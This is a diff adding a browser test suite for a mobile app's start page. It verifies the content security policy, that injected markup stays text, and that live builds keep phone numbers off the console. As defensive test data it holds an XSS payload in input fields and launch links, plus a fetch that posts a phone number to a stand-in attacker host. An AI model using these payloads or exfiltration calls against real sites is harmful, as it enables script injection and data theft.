@@ -1,0 +1,217 @@
+/**
+ * The page's own defences, in the built start page: its content policy
+ * lets the package's inline scripts run but connects only to the build's
+ * service base URLs; what the user types and what a launch link carries
+ * never become markup; live builds keep the phone number off the console.
+ */
+import { readFileSync } from "node:fs";
+import path from "node:path";
+import { afterAll, beforeAll, describe, expect, it } from "vitest";
+import type { Browser } from "playwright-core";
+import { json, launchBrowser, openShell } from "./harness.ts";
+import type { FakeCordovaConfig, ServiceHandler, ShellPage } from "./harness.ts";
+import { acceptWarning, typeNumber } from "./registration-kit.ts";
+
+const PROFILES = ["live", "test", "national", "sim"] as const;
+const www = (profile: string): string => path.resolve(__dirname, "../../build", profile, "www");
+const FORCED = "trevanix-modular-v3_1_4";
+const INLINE_PACKAGE = '<div id="package-home">home</div><script>window.__packageRuns = (window.__packageRuns || 0) + 1;</script>';
+const HOSTILE = '<img src=x onerror="window.__xss=(window.__xss||0)+1">';
+
+interface BuildFile {
+  readonly urls: { live: string; test: string; upload: string; chooser: { url: string }[] };
+}
+
+/** The directives of the start page's content policy, name → sources. */
+function policyOf(profile: string): Map<string, string[]> {
+  const html = readFileSync(path.join(www(profile), "index.html"), "utf8");
+  const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)">/.exec(html);
+  if (meta?.[1] === undefined) throw new Error(`${profile}: no content policy`);
+  const text = meta[1].replace(/&#39;|&apos;/g, "'").replace(/&quot;/g, '"').replace(/&amp;/g, "&");
+  return new Map(text.split(";").map((part) => part.trim().split(/\s+/)).filter((words) => words[0] !== undefined && words[0] !== "").map(([name, ...sources]) => [name ?? "", sources]));
+}
+
+describe("the start page's content policy", () => {
+  for (const profile of PROFILES) {
+    it(`${profile}: connections go only to the build's service base URLs`, () => {
+      const build = JSON.parse(readFileSync(path.join(www(profile), "build.json"), "utf8")) as BuildFile;
+      const policy = policyOf(profile);
+      const connect = policy.get("connect-src") ?? [];
+      const services = new Set([build.urls.live, build.urls.test, build.urls.upload, ...build.urls.chooser.map((entry) => entry.url)].map((url) => new URL(url).origin));
+      // 'self' and the file plugin's schemes carry the blocking whole-file reads of the stored files.
+      const local = new Set(["'self'", "filesystem:", "cdvfile:"]);
+      for (const source of connect) {
+        if (local.has(source) || services.has(source)) continue;
+        // Only the simulator may reach a loopback port over plain http.
+        expect(profile).toBe("sim");
+        expect(source).toMatch(/^http:\/\/(?:127\.0\.0\.1|localhost)(?::\d+|:\*)?$/);
+      }
+      for (const origin of services) expect(connect).toContain(origin);
+      for (const wide of ["*", "https:", "http:", "data:", "blob:", "ws:", "wss:"]) expect(connect).not.toContain(wide);
+      if (profile !== "sim") for (const origin of services) expect(origin.startsWith("https://")).toBe(true);
+    });
+
+    it(`${profile}: inline scripts run, nothing is evaluated from text, no plugins, no base`, () => {
+      const policy = policyOf(profile);
+      expect(policy.get("script-src")).toContain("'unsafe-inline'");
+      expect(policy.get("script-src")).not.toContain("'unsafe-eval'");
+      expect(policy.get("object-src")).toEqual(["'none'"]);
+      expect(policy.get("base-uri")).toEqual(["'self'"]);
+    });
+  }
+});
+
+let browser: Browser;
+beforeAll(async () => {
+  browser = await launchBrowser();
+});
+afterAll(async () => {
+  await browser.close();
+});
+
+interface Opened {
+  readonly shell: ShellPage;
+  readonly console: string[];
+  readonly alerts: string[];
+  readonly violations: () => Promise<string[]>;
+}
+
+async function open(profile: string, fake: FakeCordovaConfig, install?: ServiceHandler): Promise<Opened> {
+  const console: string[] = [];
+  const shell = await openShell(browser, {
+    www: www(profile),
+    fake: { language: { value: "en" }, locale: { value: "en-US" }, autoAnswerDialogs: 1, ...fake },
+    route: {
+      "/index/upload-error-log": (route) => json(route, {}),
+      "/index/request-install-package": install ?? ((route) => json(route, { isValid: false, errorCode: "inactive" })),
+    },
+    onConsole: (text) => void console.push(text),
+  });
+  const alerts: string[] = [];
+  shell.page.on("dialog", (dialog) => {
+    alerts.push(dialog.message());
+    void dialog.dismiss();
+  });
+  await shell.page.evaluate(() => {
+    const w = window as unknown as { __violations: string[] };
+    w.__violations = [];
+    document.addEventListener("securitypolicyviolation", (ev) => void w.__violations.push(`${ev.violatedDirective} ${ev.blockedURI}`));
+  });
+  return { shell, console, alerts, violations: () => shell.page.evaluate(() => (window as unknown as { __violations: string[] }).__violations) };
+}
+
+const value = <T>(shell: ShellPage, expression: string): Promise<T> => shell.page.evaluate(expression) as Promise<T>;
+
+describe("the policy in the page", () => {
+  it("the stored package's inline script runs once", async () => {
+    const { shell } = await open("live", { files: { "manifest.dat": JSON.stringify({ referenceName: FORCED }), "headerImage.dat": INLINE_PACKAGE } });
+    await shell.page.waitForSelector("#header-image-container #package-home");
+    await shell.page.waitForFunction(() => (window as unknown as { __packageRuns?: number }).__packageRuns === 1);
+    expect(shell.errors).toEqual([]);
+    await shell.close();
+  });
+
+  it("the served package's inline script runs once", async () => {
+    const { shell } = await open("live", { kv: { phoneNumber: "5551234567" } }, (route) => json(route, { isValid: true, headerImage: INLINE_PACKAGE }));
+    await shell.page.waitForFunction(() => (window as unknown as { __packageRuns?: number }).__packageRuns === 1);
+    expect(shell.errors).toEqual([]);
+    await shell.close();
+  });
+
+  it("a connection to an origin outside the list is blocked before it leaves the page", async () => {
+    const { shell, violations } = await open("live", {});
+    await shell.page.waitForSelector("#install-container #warning-pane.visible");
+    const outcome = await shell.page.evaluate(async () => {
+      try {
+        await fetch("https://collector.attacker.example/steal", { method: "POST", body: "phone=5551234567" });
+        return "sent";
+      } catch {
+        return "blocked";
+      }
+    });
+    expect(outcome).toBe("blocked");
+    await shell.page.waitForFunction(() => (window as unknown as { __violations: string[] }).__violations.length > 0);
+    expect(await violations()).toEqual([expect.stringMatching(/^connect-src https:\/\/collector\.attacker\.example/)]);
+    // Blocked by the policy, not by the test's own network guard.
+    expect(shell.unrouted.filter((url) => url.includes("attacker"))).toEqual([]);
+    await shell.close();
+  });
+});
+
+describe("text from outside is never markup", () => {
+  it("markup typed into the phone field and markup in the service's message stay text", async () => {
+    const installs: string[] = [];
+    const { shell } = await open("live", {}, (route, request) => {
+      installs.push(request.postData() ?? "");
+      return json(route, { isValid: false, errorCode: "message", errorMessage: HOSTILE });
+    });
+    await shell.page.waitForSelector("#install-container #warning-pane.visible");
+    await acceptWarning(shell);
+    await typeNumber(shell, HOSTILE);
+    await shell.page.click("#register-pane-submit-button");
+    await shell.page.waitForFunction(() => (window as unknown as { __fake: { dialogs: unknown[] } }).__fake.dialogs.length > 0, undefined, { timeout: 15_000 });
+    await shell.page.waitForTimeout(300);
+    expect(await value(shell, "window.__xss ?? 0")).toBe(0);
+    expect(await value(shell, 'document.querySelectorAll("img[src=x], [onerror]").length')).toBe(0);
+    expect(installs).toHaveLength(1);
+    // The service's message is shown as the text it is.
+    expect(await value(shell, "window.__fake.dialogs.map((d) => d.message)")).toEqual([HOSTILE]);
+    expect(shell.errors).toEqual([]);
+    await shell.close();
+  });
+
+  const links = [
+    `assist://host/register/${encodeURIComponent(HOSTILE)}`,
+    `assist://host/${HOSTILE}/b`,
+    `assist://host/index?q=${HOSTILE}#${HOSTILE}`,
+    `assist://<svg onload="window.__xss=1">/reset`,
+  ];
+  for (const url of links) {
+    it(`a launch link carrying markup is routed as text: ${url.slice(0, 48)}`, async () => {
+      const { shell, alerts } = await open("live", { toolkit: { uriSchemeData: { url } } });
+      await shell.page.waitForSelector("#install-container #warning-pane.visible");
+      // And once more through an activation while the app runs.
+      await shell.fake((fake, link) => fake.activate(link), url);
+      await shell.page.waitForTimeout(300);
+      expect(await value(shell, "window.__xss ?? 0")).toBe(0);
+      expect(await value(shell, 'document.querySelectorAll("[onerror], [onload]").length')).toBe(0);
+      const handled = (await value<string[]>(shell, "Log._log.map((e) => String(e.text))")).filter((t) => t.startsWith('Executing controller "') || t === "Error setting route data");
+      expect(handled).toHaveLength(2);
+      const stored = await value<{ path: unknown }>(shell, "UriSchemeProcessor.schemeData");
+      expect(Array.isArray(stored.path)).toBe(true);
+      for (const alert of alerts) expect(typeof alert).toBe("string");
+      expect(shell.errors).toEqual([]);
+      await shell.close();
+    });
+  }
+});
+
+describe("the phone number on the console", () => {
+  const rows = [
+    { profile: "live", echoed: false },
+    { profile: "national", echoed: false },
+    { profile: "test", echoed: true },
+  ] as const;
+  for (const row of rows) {
+    it(`${row.profile} build: ${row.echoed ? "printed" : "never printed"}, kept in the log buffer`, async () => {
+      const { shell, console } = await open(row.profile, {});
+      await shell.page.waitForSelector("#install-container #warning-pane.visible");
+      await acceptWarning(shell);
+      await typeNumber(shell, "5551234567");
+      await shell.page.click("#register-pane-submit-button");
+      await shell.page.waitForFunction(() => (window as unknown as { __fake: { dialogs: unknown[] } }).__fake.dialogs.length > 0, undefined, { timeout: 15_000 });
+      // An error after the request prints the history, which holds the request's fields.
+      await shell.page.evaluate(() => {
+        const w = window as unknown as { PreRegistration: { logger: { error(v: unknown): void } } };
+        w.PreRegistration.logger.error("after the request");
+      });
+      await shell.page.waitForTimeout(300);
+      const digits = console.join("\n").replace(/\D/g, "");
+      expect(digits.includes("5551234567")).toBe(row.echoed);
+      const buffer = await value<string>(shell, "JSON.stringify(Log._log)");
+      expect(buffer.replace(/\D/g, "")).toContain("5551234567");
+      expect(shell.errors).toEqual([]);
+      await shell.close();
+    });
+  }
+});
